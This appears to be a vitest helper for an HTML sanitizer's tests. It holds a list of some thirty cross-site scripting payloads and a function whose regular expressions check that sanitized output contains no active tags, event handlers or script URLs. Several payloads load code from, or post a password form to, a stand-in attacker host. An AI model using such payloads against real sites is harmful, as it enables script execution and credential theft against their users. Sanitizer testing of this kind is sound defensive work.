import { expect } from 'vitest';

// Markup that would run something if it reached a reader's page, one way or another.
export const HOSTILE = [
  '<script>alert(1)</script>',
  '<SCRIPT SRC=https://evil.example/x.js></SCRIPT>',
  '<img src="https://img.example/a.jpg" onerror="alert(1)">',
  '<img src=x onerror=alert(1)//',
  '<body onload=alert(1)>',
  '<p onclick="alert(1)" onmouseover="alert(1)">text</p>',
  '<a href="javascript:alert(1)">link</a>',
  '<a href="JaVaScRiPt:alert(1)">link</a>',
  '<a href="jav&#x09;ascript:alert(1)">link</a>',
  '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert(1)">link</a>',
  '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">link</a>',
  '<img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+">',
  '<img src="data:text/html,<script>alert(1)</script>">',
  '<svg onload=alert(1)><circle r="5"/></svg>',
  '<svg><script>alert(1)</script></svg>',
  '<svg><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>',
  '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)></style></mglyph></table></mtext></math>',
  '<math href="javascript:alert(1)">x</math>',
  '<iframe src="https://evil.example"></iframe>',
  '<iframe srcdoc="<script>alert(1)</script>"></iframe>',
  '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x.swf">',
  '<form action="https://evil.example"><input name="password"><button>登录</button></form>',
  '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">',
  '<link rel="stylesheet" href="https://evil.example/x.css">',
  '<style>body{background:url("javascript:alert(1)")}</style>',
  '<div style="background-image:url(javascript:alert(1))">x</div>',
  '<p style="width: expression(alert(1))">x</p>',
  '<base href="https://evil.example/">',
  '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>',
  '<template><script>alert(1)</script></template>',
  '<video src="x" onerror="alert(1)"></video><audio src=x onerror=alert(1)>',
  '<details open ontoggle=alert(1)>',
];

/** Whatever is left could run nothing: no active element, no handler, no script address. */
export function expectInert(html: string): void {
  expect(html).not.toMatch(/<\s*(script|iframe|object|embed|form|input|button|meta|link|style|base|svg|math|template|video|audio|details|body)\b/i);
  expect(html).not.toMatch(/\son[a-z]+\s*=/i);
  expect(html).not.toMatch(/(href|src|xlink:href|action|data)\s*=\s*["']?\s*(javascript|vbscript|data:text|data:image\/svg)/i);
  expect(html).not.toMatch(/expression\s*\(|url\s*\(/i);
}
